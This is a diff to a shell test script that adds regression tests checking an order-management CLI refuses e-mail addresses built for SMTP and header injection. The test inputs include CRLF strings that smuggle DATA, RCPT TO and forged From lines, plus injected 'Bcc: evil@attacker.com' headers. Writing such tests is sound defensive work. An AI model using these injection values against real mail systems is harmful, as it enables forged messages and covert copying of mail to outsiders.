@@ -98,6 +98,24 @@ grep -qF "filename=\"PED_" "$smtp_out"/000.eml || fail "no PDF attached"
 [ "$(query "SELECT Emailed || '/' || (SELECT count(*) FROM email) FROM movim WHERE xref = '$xref'" \
   | /usr/bin/python3 -c 'import json,sys; print(json.load(sys.stdin)["rows"][0][0])')" = "Sim/1" ] \
   || fail "the e-mail was not recorded"
+# The probes that once wrote SMTP commands or header lines of their own: each
+# address refused by name, nothing more reaches the server or the mailbox.
+refused_by_name() {
+  if "$fvctl" "$@" > "$work/out" 2> "$work/err" < /dev/null; then fail "a hostile address went: $*"; fi
+  grep -qF 'O endereço de e-mail "' "$work/err" || fail "the hostile address was not named: $(cat "$work/err")"
+}
+refused_by_name orders email "$xref" --no-pdf \
+  --to $'v@x.com>\r\nDATA\r\nFrom: diretoria@vesmarino.com.br\r\n\r\nPode faturar.\r\n.\r\nQUIT'
+refused_by_name orders email "$xref" --no-pdf --to compras@padaria.com.br \
+  --cc $'c1@x.com>\r\nRCPT TO:<evil@attacker.com;c2@x.com'
+refused_by_name orders email "$xref" --no-pdf --to $'v@x.com\nBcc: evil@attacker.com'
+refused_by_name mail configure --server "127.0.0.1:$smtp_port" --email $'v@x.com\nBcc: evil@attacker.com' \
+  --password segredo --plain
+[ "$(ls "$smtp_out"/*.eml | wc -l)" = 1 ] || fail "a hostile address delivered a message"
+if grep -q evil "$smtp_out"/commands.log; then fail "the server heard: $(cat "$smtp_out"/commands.log)"; fi
+[ "$(query "SELECT User_Email FROM usuarios WHERE User_Email <> ''" \
+  | /usr/bin/python3 -c 'import json,sys; print(json.load(sys.stdin)["rows"][0][0])')" = "vendas@teste.com.br" ] \
+  || fail "a hostile mailbox address was stored"
 kill "$SMTP_PID" 2>/dev/null; wait "$SMTP_PID" 2>/dev/null
 if "$fvctl" orders email "$xref" --to compras@padaria.com.br --no-pdf > "$work/out" 2> "$work/err"; then
   fail "an e-mail with no server was reported sent"
